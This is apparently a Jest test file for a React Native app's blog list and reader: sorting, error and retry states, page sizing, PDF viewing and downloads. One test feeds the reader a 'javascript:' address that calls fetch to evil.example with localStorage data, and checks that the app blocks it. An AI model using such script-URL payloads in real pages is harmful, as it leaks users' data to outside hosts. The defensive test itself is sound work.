import { act, fireEvent, render, screen, within } from '@testing-library/react-native';
import { Alert } from 'react-native';

import * as systemDownloads from '../../jest/doubles/systemDownloads';
import { deferred, stubServer, type Reply } from '../HomePage/testServer';
import { ToastHost } from '../ui/toast';
import { BooksListView } from './BooksListView';
import { BooksWebView } from './BooksWebView';

/**
 * `extra` is spread last, so a test can override any field, such as emptying the date or the
 * author.
 */
const blog = (id: number, title: string, orderNo: number | string, extra: Record<string, unknown> = {}) => ({
  id,
  title,
  orderNo,
  preview: `http://x/b${id}.png`,
  created_at: '2024-03-05T10:20:00',
  description: `About ${title}`,
  author_name: 'Meera Nair',
  doc_type: 'text',
  file_detail: `<h1>${title}</h1><p>Body</p>`,
  ...extra,
});
/**
 * The array order, the ids and `orderNo` all disagree, and one `orderNo` is text, so the expected
 * Planner, Second, Third can only come from a sort that handles both kinds.
 */
const books = [
  blog(1, 'Third', 3),
  blog(2, 'Planner', 1, { doc_type: 'pdf', file_detail: 'http://x/files/planner.pdf?a=1&b=2' }),
  blog(3, 'Second', '2', { created_at: '' }),
];

let alertSpy: jest.SpyInstance;
beforeEach(() => {
  // Stops a real alert from opening and records the calls.
  alertSpy = jest.spyOn(Alert, 'alert').mockImplementation(() => undefined);
});
afterEach(() => alertSpy.mockRestore());

const listNavigation = () => ({ navigate: jest.fn() });
const readerNavigation = () => ({ goBack: jest.fn(), replace: jest.fn() });
/**
 * Titles in the order they are drawn inside one container. The pattern is anchored, so a
 * description such as 'About Planner' is not counted.
 */
const titlesIn = (testID: string) =>
  within(screen.getByTestId(testID))
    .queryAllByText(/^(Third|Planner|Second)$/)
    .map((node) => node.props.children);

describe('the blog list', () => {
  it('shows the grid by orderNo with badges; the toggle shows rows in the same order without a new request', async () => {
    const sent = stubServer(() => ({ body: { status: 200, msg: '', data: books } }));
    const navigation = listNavigation();
    await render(<BooksListView navigation={navigation} />);
    await screen.findByText('Planner');
    expect(titlesIn('blog-grid')).toEqual(['Planner', 'Second', 'Third']);
    // The two text blogs get BLOG and the pdf one gets PDF.
    expect(screen.getAllByText('BLOG')).toHaveLength(2);
    expect(screen.getByText('PDF')).toBeTruthy();
    expect(screen.queryByText('Mar 05 2024')).toBeNull();

    await fireEvent.press(screen.getByLabelText('Show as list'));
    expect(titlesIn('blog-rows')).toEqual(['Planner', 'Second', 'Third']);
    // Two dates for three rows: 'Second' has an empty `created_at` and shows none.
    expect(screen.getAllByText('Mar 05 2024')).toHaveLength(2);
    expect(screen.getByText('About Planner')).toBeTruthy();
    await fireEvent.press(screen.getByLabelText('Show as grid'));
    expect(titlesIn('blog-grid')).toEqual(['Planner', 'Second', 'Third']);
    // Still only the request sent on mount, after two changes of layout.
    expect(sent).toHaveLength(1);

    await fireEvent.press(screen.getByText('Planner'));
    expect(navigation.navigate).toHaveBeenCalledWith('BooksWebView', {
      data: 'http://x/files/planner.pdf?a=1&b=2',
      type: 'pdf',
      title: 'Planner',
      blog: books[1],
    });
  });

  it.each<[string, Reply, boolean]>([
    ['a failed request', 'fail', true],
    ['an answer whose data is no list', { body: { status: 200, data: { blogs: [] } } }, false],
  ])('keeps what it shows after %s on a pull', async (_, second, alerts) => {
    // The first answer has status 422 and is shown all the same, since the list goes by `data` and
    // not by the status. The stub reads the variable at each request, so changing it below affects
    // only the pull.
    let reply: Reply = { body: { status: 422, data: books } };
    stubServer(() => reply);
    await render(<BooksListView navigation={listNavigation()} />);
    await screen.findByText('Planner');
    reply = second;
    // Calls the handler of the pull control directly instead of imitating the gesture; `act` lets
    // the answer arrive before the checks.
    await act(async () => screen.getByTestId('blog-list').props.refreshControl.props.onRefresh());
    expect(screen.getByText('Planner')).toBeTruthy();
    // The overlay has to go away in both cases, or the screen would look busy for good.
    expect(screen.queryByLabelText('Loading')).toBeNull();
    if (alerts) expect(alertSpy).toHaveBeenCalledWith('Oops! Something went wrong', undefined, expect.anything(), expect.anything());
    else expect(alertSpy).not.toHaveBeenCalled();
  });
});

describe('the blog list that could not load', () => {
  it.each<[string, Reply, string, boolean]>([
    ['a failed request', 'fail', "The server can't be reached right now. Please try again.", true],
    ['a server error', { status: 500, body: {} }, 'Something went wrong on the server. Please try again.', true],
    ['an answer whose data is no list', { body: { status: 200, data: { blogs: [] } } }, "The server's answer couldn't be read. Please try again.", false],
  ])('says so after %s, keeps its alert, and shows the blogs after "Try again"', async (_, first, words, alerts) => {
    let reply: Reply = first;
    stubServer(() => reply);
    await render(<BooksListView navigation={listNavigation()} />);
    await screen.findByText("The blogs couldn't be loaded");
    screen.getByText(words);
    expect(screen.queryByLabelText('Loading')).toBeNull();
    expect(alertSpy.mock.calls.map((call) => call[0])).toEqual(alerts ? ['Oops! Something went wrong'] : []);
    reply = { body: { status: 200, data: books } };
    await fireEvent.press(screen.getByRole('button', { name: 'Try again' }));
    await screen.findByText('Planner');
    expect(screen.queryByText("The blogs couldn't be loaded")).toBeNull();
  });
});

describe('the blog reader', () => {
  const textParams = (extra: Record<string, unknown> = {}) => {
    const record = blog(1, 'How We Learn', 1, extra);
    return { data: record.file_detail, type: 'text', title: record.title, blog: record };
  };

  it('lays a text blog out with its byline, the auto-height page and recent blogs; a tap replaces the reader', async () => {
    const recent = [blog(5, 'Sleep and Memory', 4)];
    // Only the request for recent blogs is answered; any other path fails.
    stubServer((path) => (path === 'recent-books' ? { body: { status: 200, data: recent } } : 'fail'));
    const navigation = readerNavigation();
    await render(<BooksWebView navigation={navigation} route={{ name: 'BooksWebView', params: textParams({ author_name: '', created_at: '2024-04-18T18:45:00' }) }} />);
    // The placeholder shown for an empty `author_name`.
    expect(screen.getByText('author name')).toBeTruthy();
    expect(screen.getByText('Apr 18 2024')).toBeTruthy();
    expect(screen.getByText('Recent blogs')).toBeTruthy();
    expect(screen.queryByLabelText('Download')).toBeNull();
    const page = screen.getByLabelText('Blog text');
    // The blog's HTML goes in unescaped, followed by the style and script that measure its height.
    expect(page.props.source.html).toMatch(/^<body><h1>How We Learn<\/h1><p>Body<\/p><style>[\s\S]*height-wrapper[\s\S]*<\/script><\/body>$/);

    // `findByText` waits for the recent blogs to arrive. The double offers `replace` and no
    // `navigate`, so stacking a second reader on top would fail here.
    await fireEvent.press(await screen.findByText('Sleep and Memory'));
    expect(navigation.replace).toHaveBeenCalledWith('BooksWebView', expect.objectContaining({ title: 'Sleep and Memory', type: 'text', blog: recent[0] }));
  });

  it('sizes the page from the reported title, never below 100', async () => {
    stubServer(() => ({ body: { status: 200, data: [] } }));
    await render(<BooksWebView navigation={readerNavigation()} route={{ name: 'BooksWebView', params: textParams() }} />);
    // Looked up anew on each call, so the height read is that of the latest render.
    const box = () => screen.getByTestId('auto-height-box');
    const height = () => [box().props.style].flat().find((s: { height?: number }) => s && 'height' in s)?.height;
    expect(height()).toBe(100);
    // The steps share one mounted page and depend on their order: an empty title keeps the 1840
    // before it, 'about:blank' is no number and falls back to 100, and '60' is raised to 100.
    for (const [title, expected] of [
      ['1840', 1840],
      ['', 1840],
      ['about:blank', 100],
      ['60', 100],
      ['2210', 2210],
    ] as const) {
      await act(async () => fireEvent(screen.getByLabelText('Blog text'), 'navigationStateChange', { title }));
      expect(height()).toBe(expected);
    }
  });

  it.each<[string, Reply]>([
    ['a failed request', 'fail'],
    ['an HTTP status other than 200', { status: 203, body: { status: 200, data: [blog(5, 'Sleep and Memory', 4)] } }],
  ])('tells "Couln\'t load recent books" after %s, with "Try again" under the heading', async (_, reply) => {
    stubServer(() => reply);
    await render(
      <>
        <BooksWebView navigation={readerNavigation()} route={{ name: 'BooksWebView', params: textParams() }} />
        <ToastHost />
      </>,
    );
    await screen.findByText("Couln't load recent books");
    expect(screen.getByText('Recent blogs')).toBeTruthy();
    expect(screen.queryByText('Sleep and Memory')).toBeNull();
    screen.getByText("The recent blogs couldn't be loaded");
    stubServer(() => ({ body: { status: 200, data: [blog(5, 'Sleep and Memory', 4)] } }));
    await fireEvent.press(screen.getByRole('button', { name: 'Try again' }));
    await screen.findByText('Sleep and Memory');
    expect(screen.queryByText("The recent blogs couldn't be loaded")).toBeNull();
  });

  it('shows a file in the viewer and downloads it with one progress alert and a toast at the end', async () => {
    const sent = stubServer(() => 'fail');
    const file = books[1];
    await render(
      <>
        <BooksWebView
          navigation={readerNavigation()}
          route={{ name: 'BooksWebView', params: { data: file.file_detail, type: 'pdf', title: 'Planner', blog: file } }}
        />
        <ToastHost />
      </>,
    );
    // The file's address is encoded as a whole, so its own `?a=1&b=2` stays part of `url` and does
    // not turn into parameters of the viewer.
    expect(screen.getByLabelText('Document viewer').props.source.uri).toMatch(
      /\/dev\/doc-viewer\?embedded=true&key=[A-Za-z0-9]*&url=http%3A%2F%2Fx%2Ffiles%2Fplanner\.pdf%3Fa%3D1%26b%3D2$/,
    );
    expect(screen.queryByText('Recent blogs')).toBeNull();
    // A file blog has no recent blogs section, so it sends no request for one.
    expect(sent).toHaveLength(0);

    await fireEvent.press(screen.getByLabelText('Download'));
    expect(systemDownloads.downloadFile).toHaveBeenCalledWith('http://x/files/planner.pdf?a=1&b=2', expect.objectContaining({ title: 'Planner', type: 'pdf' }));
    const [running] = systemDownloads.downloads;
    await act(async () => running.progress({ received: 100, total: 4000 }));
    await act(async () => running.progress({ received: 2500, total: 4000 }));
    // The second report updates the open alert instead of adding another; the text reads received,
    // colon, total.
    expect(screen.getAllByText('File Downloading')).toHaveLength(1);
    expect(screen.getByText(' 2500:4000')).toBeTruthy();
    await fireEvent.press(screen.getByText('OK'));
    // Once the alert has been dismissed, further progress must not open it again, though the
    // download goes on and still ends in a toast.
    await act(async () => running.progress({ received: 3000, total: 4000 }));
    expect(screen.queryByText('File Downloading')).toBeNull();
    await act(async () => running.finish());
    expect(screen.getByText('Planner has downloaded.')).toBeTruthy();
    expect(alertSpy).not.toHaveBeenCalled();
  });

  it('says so when a download fails, never that it has downloaded', async () => {
    stubServer(() => 'fail');
    await render(
      <>
        <BooksWebView navigation={readerNavigation()} route={{ name: 'BooksWebView', params: { data: 'http://x/f.txt', type: 'txt', title: 'List' } }} />
        <ToastHost />
      </>,
    );
    await fireEvent.press(screen.getByLabelText('Download'));
    const [running] = systemDownloads.downloads;
    await act(async () => running.progress({ received: 1, total: 2 }));
    // Fails while the progress alert is open, so the alert has to close and only the failure toast
    // may follow.
    await act(async () => running.fail());
    expect(screen.queryByText('File Downloading')).toBeNull();
    expect(screen.queryByText('List has downloaded.')).toBeNull();
    expect(screen.getByText('Download Failed.')).toBeTruthy();
  });

  // None of these is a web address: one is script, one inline data and one a local file.
  it.each(['javascript:fetch("//evil.example/?"+localStorage.length)', 'data:application/pdf;base64,JVBERi0=', 'file:///sdcard/a.pdf'])(
    'opens and downloads nothing for a file address %s',
    async (address) => {
      const sent = stubServer(() => 'fail');
      await render(
        <>
          <BooksWebView navigation={readerNavigation()} route={{ name: 'BooksWebView', params: { data: address, type: 'pdf', title: 'Trap' } }} />
          <ToastHost />
        </>,
      );
      expect(screen.queryByLabelText('Document viewer')).toBeNull();
      expect(screen.getByText('This file cannot be opened.')).toBeTruthy();
      // The button is still there for such an address; pressing it ends in the failure toast
      // without starting a download.
      await fireEvent.press(screen.getByLabelText('Download'));
      // Holds only while the double's calls are cleared between tests, as earlier tests here do
      // start downloads.
      expect(systemDownloads.downloadFile).not.toHaveBeenCalled();
      expect(screen.getByText('Download Failed.')).toBeTruthy();
      expect(screen.queryByText('Trap has downloaded.')).toBeNull();
      expect(sent).toHaveLength(0);
    },
  );
});

// Requests are not ranked by when they were sent. The pull's answer shows 'Third' alone; the first
// request then answers with all three blogs and takes its place.
it('a later pull whose answer comes first is replaced by the last answer to arrive', async () => {
  const first = deferred<Reply>();
  let reply: Reply | Promise<Reply> = first.promise;
  stubServer(() => reply);
  await render(<BooksListView navigation={listNavigation()} />);
  // Set after the render, so the mount request keeps waiting on `first` and only the pull gets
  // this reply.
  reply = { body: { status: 200, data: [books[0]] } };
  await act(async () => screen.getByTestId('blog-list').props.refreshControl.props.onRefresh());
  expect(screen.getByText('Third')).toBeTruthy();
  await act(async () => first.resolve({ body: { status: 200, data: books } }));
  expect(screen.getByText('Planner')).toBeTruthy();
});
